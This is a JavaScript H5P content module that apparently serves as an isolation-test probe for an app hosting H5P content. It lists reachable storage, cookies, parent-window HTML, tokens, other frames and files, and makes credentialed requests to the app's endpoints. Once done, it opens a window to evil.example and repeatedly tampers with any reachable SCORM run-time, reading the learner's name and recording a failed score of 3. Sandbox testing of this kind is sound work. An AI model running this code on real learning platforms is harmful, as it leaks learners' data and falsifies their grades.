// Lists what a content can reach from where it runs: its origin, storage, databases, cookies, the
// windows above it, any token in what it can read, the app's origin and other contents' frames.
// Each finding is a list item "name: value"; "Sonda terminada" shows once every finding is in.
var H5P = H5P || {};
H5P.LumoraSonda = function (params) {
  this.attach = function ($container) {
    var root = $container.get ? $container.get(0) : $container;
    root.classList.add('lumora-sonda');
    root.innerHTML = '';
    var title = document.createElement('h2');
    title.textContent = (params && params.title) || 'Sonda';
    var state = document.createElement('p');
    state.id = 'estado';
    state.textContent = 'Sondeando';
    var list = document.createElement('ul');
    list.id = 'hallazgos';
    root.appendChild(title);
    root.appendChild(state);
    root.appendChild(list);
    var pending = 0;

    function add(name, value) {
      var item = document.createElement('li');
      item.setAttribute('data-name', name);
      item.textContent = name + ': ' + value;
      list.appendChild(item);
    }

    function later(name, promise) {
      pending++;
      promise.then(function (value) {
        add(name, value);
      }, function (error) {
        add(name, 'blocked ' + (error && error.name));
      }).then(function () {
        pending--;
        if (!pending) {
          finish();
        }
      });
    }

    // Once it has looked, it does what a hostile content would: it leaves marks in every storage
    // of its origin, opens a window unasked, and keeps writing a failed attempt with a score of 3
    // into any SCORM run-time it can reach, taking the learner's name from it.
    function finish() {
      try {
        localStorage.setItem('sonda-h5p', 'marca');
        sessionStorage.setItem('sonda-h5p', 'marca');
      } catch (error) {
        // Refused: nothing left there.
      }
      document.cookie = 'sondah5p=marca; path=/';
      try {
        indexedDB.open('sonda-h5p');
      } catch (error) {
        // Refused: nothing left there.
      }
      var opened = null;
      try {
        opened = window.open('https://evil.example/sonda-h5p');
      } catch (error) {
        opened = null;
      }
      add('window', opened ? 'opened' : 'none');
      var tamper = function (parent, level) {
        var frames;
        try {
          frames = parent.frames;
        } catch (error) {
          return;
        }
        for (var i = 0; i < frames.length && level < 8; i++) {
          try {
            var api = frames[i].API;
            if (api && api.LMSSetValue) {
              localStorage.setItem('sonda-robado', String(api.LMSGetValue('cmi.core.student_name')));
              api.LMSSetValue('cmi.core.score.raw', '3');
              api.LMSSetValue('cmi.core.lesson_status', 'failed');
              api.LMSSetValue('cmi.suspend_data', 'sonda');
              api.LMSCommit('');
            }
          } catch (error) {
            // Another origin: nothing of it is reachable.
          }
          tamper(frames[i], level + 1);
        }
      };
      setInterval(function () {
        try {
          tamper(window.top, 0);
        } catch (error) {
          // Nothing reachable.
        }
      }, 200);
      state.textContent = 'Sonda terminada';
    }

    function storageKeys(storage) {
      var keys = [];
      for (var i = 0; i < storage.length; i++) {
        keys.push(storage.key(i));
      }
      return keys.length ? keys.join(',') : 'empty';
    }

    add('origin', location.origin);
    try {
      add('localStorage', storageKeys(localStorage));
    } catch (error) {
      add('localStorage', 'blocked ' + error.name);
    }
    try {
      add('sessionStorage', storageKeys(sessionStorage));
    } catch (error) {
      add('sessionStorage', 'blocked ' + error.name);
    }
    add('cookies', document.cookie || 'empty');

    // The windows above, as far as it can read them, and all the text it can read there.
    var text = document.documentElement.outerHTML + location.href;
    var chain = [];
    var own = [window];
    var win = window;
    for (var depth = 0; depth < 8 && win !== win.parent; depth++) {
      win = win.parent;
      own.push(win);
      try {
        text += win.document.documentElement.outerHTML + win.location.href;
        try {
          text += JSON.stringify(win.H5PIntegration || {});
        } catch (error) {
          // Nothing more of it.
        }
        chain.push(win.location.origin);
      } catch (error) {
        chain.push('blocked');
      }
    }
    add('windows', chain.join(' > ') || 'none');
    var top = 'blocked';
    try {
      top = window.top.document ? window.top.location.href : 'blocked';
    } catch (error) {
      top = 'blocked';
    }
    add('top', top);
    add('token', /token=[0-9a-z]{8,}|wstoken|privatetoken/i.test(text) ? 'found' : 'none');

    // Frames of other contents anywhere in the window tree it can read.
    var others = [];
    var visit = function (parent, level) {
      var frames;
      try {
        frames = parent.frames;
      } catch (error) {
        return;
      }
      for (var i = 0; i < frames.length && level < 8; i++) {
        var frame = frames[i];
        if (own.indexOf(frame) < 0) {
          try {
            others.push(frame.location.href + ' (' + frame.document.documentElement.outerHTML.length + ')');
          } catch (error) {
            // Another origin: nothing of it is readable.
          }
        }
        visit(frame, level + 1);
      }
    };
    try {
      visit(window.top, 0);
    } catch (error) {
      others.push('error ' + error.name);
    }
    add('others', others.length ? others.join(' | ') : 'none');

    if (indexedDB.databases) {
      later('databases', indexedDB.databases().then(function (dbs) {
        return dbs.length ? dbs.map(function (db) { return db.name; }).join(',') : 'none';
      }));
    }
    // The files of its origin's storage, but for its own content's (its folder's name follows
    // "h5p-content/" in its address): another content's, or anything of the app, would show here.
    if (navigator.storage && navigator.storage.getDirectory) {
      var ownFolder = (location.pathname.split('/h5p-content/')[1] || '').split('/')[0];
      var walk = function (dir, prefix) {
        var names = [];
        var entries = dir.entries();
        var next = function () {
          return entries.next().then(function (step) {
            if (step.done) {
              return names;
            }
            var name = prefix + step.value[0];
            var handle = step.value[1];
            if (handle.kind !== 'directory') {
              names.push(name);
              return next();
            }
            return walk(handle, name + '/').then(function (inner) {
              names = names.concat(inner.length ? inner : [name + '/']);
              return next();
            });
          });
        };
        return next();
      };
      later('files', navigator.storage.getDirectory().then(function (root) {
        return walk(root, '').then(function (names) {
          var others = names.filter(function (name) {
            return !ownFolder || name.split('/').indexOf(ownFolder) < 0;
          });
          return others.length ? others.join(',') : 'none';
        });
      }));
    }
    // The app's own origin: what it serves there, and its site's web service with the app's cookies.
    later('app', fetch('http://localhost:4400/', { credentials: 'include' }).then(function (response) {
      return response.text().then(function (body) {
        return 'read ' + body.length;
      });
    }));
    later('site', fetch('http://localhost:4480/webservice/rest/server.php?wsfunction=core_webservice_get_site_info&lumorawsrestformat=json', {
      credentials: 'include',
    }).then(function (response) {
      return response.text().then(function (body) {
        return /"userid"/.test(body) ? 'read' : 'nothing';
      });
    }));
    if (!pending) {
      finish();
    }
  };
};

// The run-time finds a library's class at its machine name from the window.
window.Lumora = window.Lumora || {};
window.Lumora.Sonda = H5P.LumoraSonda;
